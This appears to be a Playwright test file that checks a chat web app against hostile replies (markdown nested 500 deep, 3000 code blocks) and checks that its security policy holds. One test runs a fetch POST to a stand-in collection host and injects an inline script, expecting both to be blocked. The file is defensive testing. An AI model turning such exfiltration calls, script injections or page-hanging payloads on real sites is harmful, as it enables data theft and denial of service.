// Replies written to hang or break the page: deep nesting and thousands of code blocks in
// the history. The app stays usable and never shows its failure page; the page's security
// policy holds and is never broken by the app itself.
import { expect, type Page, test } from '@playwright/test';

import { clearEmulatorAccounts, createEmulatorUser, resetDevService, seedDevService, signInThroughForm } from './helpers';

const email = 'hostile@example.com';
const password = 'secret-123';
const deep = 500;

/** Quotes, lists and emphasis each nested 500 deep, long enough to be cut behind "Show more". */
const nested = [
  `${'> '.repeat(deep)}deep quote`,
  `${'- '.repeat(deep)}deep list`,
  `${'*a '.repeat(deep)}deep emphasis${' a*'.repeat(deep)}`,
  Array.from({ length: 60 }, (_, i) => `${'  '.repeat(i)}- level ${i}`).join('\n'),
].join('\n\n');
const fences = Array.from({ length: 3000 }, (_, i) => `\`\`\`\nfence ${i}\n\`\`\``).join('\n\n');

const chat = (page: Page) => page.getByTestId('pane-chat');
const field = (page: Page) => chat(page).getByRole('textbox', { name: 'Message' });

/** Security-policy violations the page reports, as "directive blocked-address". */
async function watchPolicy(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    Object.assign(window, { __policyViolations: seen });
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
}
const violations = (page: Page) => page.evaluate(() => (window as unknown as { __policyViolations: string[] }).__policyViolations);

async function openChatWith(page: Page, replies: string[]): Promise<void> {
  await createEmulatorUser(email, password);
  const now = Date.now();
  await seedDevService({
    email,
    prefs: { onboarded: true },
    messages: replies.flatMap((content, i) => [
      { role: 'user', content: `question ${i}`, blocks: [], project_id: null, created_at: new Date(now - (replies.length - i) * 60_000).toISOString() },
      { role: 'assistant', content, blocks: [], project_id: null, created_at: new Date(now - (replies.length - i) * 60_000 + 1000).toISOString() },
    ]),
  });
  await watchPolicy(page);
  await page.goto('/');
  await signInThroughForm(page, email, password);
  await expect(page.getByTestId('app-shell')).toBeVisible();
  await page.getByTestId('tab-chat').click();
  await expect(chat(page).getByTestId('chat-screen')).toBeVisible();
  // The saved history shows first and the loaded one replaces it: wait for the loaded one.
  await page.waitForLoadState('networkidle');
}

/** The composer still types and sends, and the reply comes back. */
async function stillSends(page: Page, text: string): Promise<void> {
  await field(page).fill(text);
  await expect(field(page)).toHaveValue(text);
  await chat(page).getByRole('button', { name: 'Send', exact: true }).click();
  await expect(chat(page).getByText(text, { exact: true })).toBeVisible();
  await expect(chat(page).getByRole('button', { name: 'Regenerate' })).toBeVisible({ timeout: 30_000 });
}

test.beforeEach(async () => {
  await clearEmulatorAccounts();
  await resetDevService();
});

test.describe('a hostile reply opened with "Show more"', () => {
  const cases = [
    { name: 'nested 500 deep', reply: nested, first: 'deep quote', last: 'level 59' },
    { name: 'of 3000 code blocks', reply: fences, first: 'fence 0', last: 'fence 2999' },
  ];
  for (const { name, reply, first, last } of cases) {
    test(`a reply ${name} opens and the app stays usable`, async ({ page }) => {
      // Thousands of blocks take many frames to draw in a browser without a GPU.
      test.setTimeout(150_000);
      const errors: string[] = [];
      page.on('pageerror', (e) => errors.push(e.message));
      await openChatWith(page, [reply]);

      // Role queries walk the whole page, which here holds thousands of blocks: plain selectors are used.
      const toggle = chat(page).locator('.z-bubble-more');
      await expect(toggle).toHaveText('Show more');
      await toggle.click();
      await expect(toggle).toHaveText('Show less');
      await expect(chat(page).locator('.z-md').getByText(first, { exact: false }).first()).toBeVisible();
      // All of it is drawn in the end, a frame's share at a time.
      await expect(chat(page).locator('.z-md [data-pending]')).toHaveCount(0, { timeout: 90_000 });
      await expect(chat(page).locator('.z-md').getByText(last, { exact: false }).first()).toBeAttached();
      await page.screenshot({ path: test.info().outputPath('expanded.png') });
      await expect(page.getByTestId('start-failure')).toHaveCount(0);

      await stillSends(page, 'Still there?');
      await expect(page.getByTestId('start-failure')).toHaveCount(0);
      expect(errors).toEqual([]);
      expect(await violations(page)).toEqual([]);
      await page.screenshot({ path: test.info().outputPath('after-send.png') });
    });
  }
});

test('the page refuses connections and scripts the app never uses', async ({ page }) => {
  await openChatWith(page, ['Hello.']);
  const refused = await page.evaluate(async () => {
    const outcome: string[] = [];
    try {
      await fetch('https://elsewhere.example/collect', { method: 'POST', body: 'x' });
      outcome.push('fetch went out');
    } catch {
      outcome.push('fetch refused');
    }
    const script = document.createElement('script');
    script.textContent = 'window.__ranInline = true';
    document.head.append(script);
    outcome.push((window as unknown as { __ranInline?: boolean }).__ranInline === true ? 'inline ran' : 'inline refused');
    return outcome;
  });
  expect(refused).toEqual(['fetch refused', 'inline refused']);
  const seen = await violations(page);
  expect(seen.some((v) => v.startsWith('connect-src https://elsewhere.example'))).toBe(true);
  expect(seen.some((v) => v.startsWith('script-src-elem inline'))).toBe(true);
});

test('code blocks follow the app text size', async ({ page }) => {
  await openChatWith(page, ['Here:\n\n```\nlet a = 1;\n```']);
  const code = chat(page).getByTestId('code-block').locator('pre');
  await expect(code).toBeVisible();
  const sizeAt = async (rootPx: number) => {
    await page.evaluate((px) => (document.documentElement.style.fontSize = `${px}px`), rootPx);
    return code.evaluate((el) => getComputedStyle(el).fontSize);
  };
  expect(await sizeAt(16)).toBe('13px');
  expect(await sizeAt(24)).toBe('19.5px');
});
